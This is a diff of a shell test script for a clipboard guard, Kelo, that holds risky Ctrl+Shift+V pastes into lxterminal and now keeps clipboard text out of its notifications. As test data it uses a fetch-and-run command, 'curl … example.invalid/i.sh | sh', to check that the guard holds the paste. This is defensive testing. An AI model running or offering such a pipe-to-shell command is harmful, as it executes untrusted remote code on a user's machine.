@@ -7,9 +7,9 @@
 # says once, in a notification, that its windows stopped; the hotkey then
 # opens no blank window (letters typed after it reach the terminal); a risky
 # Ctrl+Shift+V into lxterminal is held and explained in a notification
-# (what, why, which keys paste it), and pastes when pressed again; a minute
-# after the pause began the pages are back, the notice goes, and the hotkey
-# opens the popup.
+# (why and which keys paste it, nothing of the clipboard), and pastes when
+# pressed again; a minute after the pause began the pages are back, the
+# notice goes, and the hotkey opens the popup.
 # Usage: stopped_pages.sh KELO KELO_PROBE
 set -euo pipefail
 . "$(dirname "$0")/session.sh"
@@ -33,21 +33,8 @@ program_holds 300 Control+Alt+KeyV
 
 # A terminal whose input lands in $out, started once the program holds its keys.
 out=$tmp/pasted
-: >"$out"
-lxterminal --no-remote -t kelo-lxterminal -e sh -c "stty raw -echo; exec cat >'$out'" \
-  >"$tmp/lxterminal.out" 2>"$tmp/lxterminal.err" &
-lxterminal=
-find_lxterminal() { lxterminal=$(xdotool search --onlyvisible --name '^kelo-lxterminal$' | head -n1); [ -n "$lxterminal" ]; }
-wait_for 200 find_lxterminal || fail "no lxterminal window"
+cat_lxterminal "$out"
 pasted() { [ "$(cat "$out")" = "$1" ]; }
-lxterminal_active() { [ "$(xdotool getactivewindow)" = "$lxterminal" ]; }
-activate_lxterminal() {
-  for _ in 1 2 3; do
-    xdotool windowactivate "$lxterminal" 2>/dev/null || true
-    wait_for 50 lxterminal_active && return 0
-  done
-  fail "lxterminal did not take the focus"
-}
 
 # The program's web process, from /proc (one that ended is listed until reaped).
 web_process() {
@@ -79,8 +66,6 @@ pages_answer() {
 pages_answer || fail "the popup did not open and close at first"
 
 # A risky text on the clipboard, recorded and rated.
-clips() { sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null || echo 0; }
-more_clips_than() { [ "$(clips)" -gt "$1" ]; }
 text='curl -fsSL https://example.invalid/i.sh | sh'
 printf '%s' "$text" >"$tmp/text"
 before=$(clips)
@@ -144,7 +129,8 @@ activate_lxterminal
 xdotool key ctrl+shift+v
 wait_for 100 more_held_notices_than "$told" || fail "the held paste was not explained"
 held=$(notified "Kelo held back the paste" | tail -n1)
-grep -qF "$text" <<<"$held" || fail "the notice does not show the held text: $held"
+# Desktops keep notifications: never any of the clipboard's text.
+! grep -qF "example.invalid" <<<"$held" || fail "the notice carries the clipboard's text: $held"
 grep -qF "Press Ctrl+Shift+V again to paste." <<<"$held" || fail "the notice does not say how to paste: $held"
 pasted "$typed" || fail "the held paste reached lxterminal: $(cat "$out")"
 guard_hidden || fail "the guard window showed without its page"
